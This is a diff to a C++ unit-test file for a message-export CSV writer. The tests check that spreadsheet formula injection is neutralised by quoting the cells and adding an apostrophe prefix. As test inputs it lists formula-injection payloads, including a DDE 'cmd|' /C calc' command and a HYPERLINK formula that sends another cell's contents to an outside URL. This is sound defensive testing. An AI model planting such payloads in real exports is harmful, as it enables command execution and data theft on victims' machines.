@@ -47,9 +47,37 @@ TEST(ExportMessagesCsvTest, FieldQuoting)
         {"carriage return and line feed", "a\r\nb", "\"a\r\nb\""},
         {"spaces and semicolons need no quotes", " a; b ", " a; b "},
         {"non-ASCII", QStringLiteral("Grüße"), QStringLiteral("Grüße")},
+        // What a spreadsheet would take for a formula is quoted and made text.
+        {"a link built from other cells", R"x(=HYPERLINK("http://x/?"&C2,"a"))x",
+         R"x("'=HYPERLINK(""http://x/?""&C2,""a"")")x"},
+        {"a command through plus", "+cmd|' /C calc'!A0", R"x("'+cmd|' /C calc'!A0")x"},
+        {"a function through at", "@SUM(1+1)", R"x("'@SUM(1+1)")x"},
+        {"a command through minus", "-2+3+cmd|' /C calc'!A0", R"x("'-2+3+cmd|' /C calc'!A0")x"},
+        {"behind a tab", "\t=1", "\"'\t=1\""},
+        {"behind a carriage return", "\r=1", "\"'\r=1\""},
+        {"a phone number stays readable", "+15551234567", R"x("'+15551234567")x"},
+        {"a lone sign", "-", R"x("'-")x"},
+        {"a sign later on is nothing", "1+1=2 @home -x", "1+1=2 @home -x"},
+        {"a space first is nothing", " =1", " =1"},
+        {"with quotes and lines", "=\"a\"\nb", "\"'=\"\"a\"\"\nb\""},
     };
     for (const Case &c : cases)
         EXPECT_EQ(csvField(c.in), c.out) << c.label;
+}
+
+// Message texts, contact names and addresses come from others; written as
+// they are, a spreadsheet opening the export would run them (the cells alone
+// are in FieldQuoting).
+TEST(ExportMessagesCsvTest, ACellASpreadsheetWouldRunIsWrittenAsTextInEveryColumn)
+{
+    MsgSetBuilder b;
+    _MsgChat *chat = b.chat(1, "+15550001", kDate);
+    _MsgHandle *h = b.handle(chat, 10, "=1+1", "@me");
+    _MsgMessage *m = b.message(chat, 100, kDate, "-1", h);
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    EXPECT_EQ(exportCsv({m}, dir.filePath("f.csv")),
+              QByteArray("date,send,person,number,content\n2013-09-04 15:06:40,0,\"'@me\",\"'=1+1\",\"'-1\"\n"));
 }
 
 TEST(ExportMessagesCsvTest, ExactBytes)
@@ -76,10 +104,10 @@ TEST(ExportMessagesCsvTest, ExactBytes)
     ASSERT_TRUE(dir.isValid());
     const QByteArray bytes = exportCsv({comma, quote, cr, lf, noChat, noHandles}, dir.filePath("out.csv"));
     const QByteArray expected = "date,send,person,number,content\n"
-                                "2013-09-04 15:06:40,0,\"Ann, \"\"A\"\"\",+15550001,\"one, two\"\n"
-                                "2013-09-04 15:06:41,1,\"Ann, \"\"A\"\"\",+15550001,\"say \"\"hi\"\"\"\n"
+                                "2013-09-04 15:06:40,0,\"Ann, \"\"A\"\"\",\"'+15550001\",\"one, two\"\n"
+                                "2013-09-04 15:06:41,1,\"Ann, \"\"A\"\"\",\"'+15550001\",\"say \"\"hi\"\"\"\n"
                                 "2001-01-01 00:00:00,0,chat123456,chat123456,\"up\rdown\"\n"
-                                "2001-01-01 00:00:59,0,,+15550003,\"line1\nline2\"\n"
+                                "2001-01-01 00:00:59,0,,\"'+15550003\",\"line1\nline2\"\n"
                                 "2001-01-01 23:59:59,0,,,%1 plain\n"
                                 "2001-01-01 01:00:00,0,,,\n";
     EXPECT_EQ(bytes, expected);
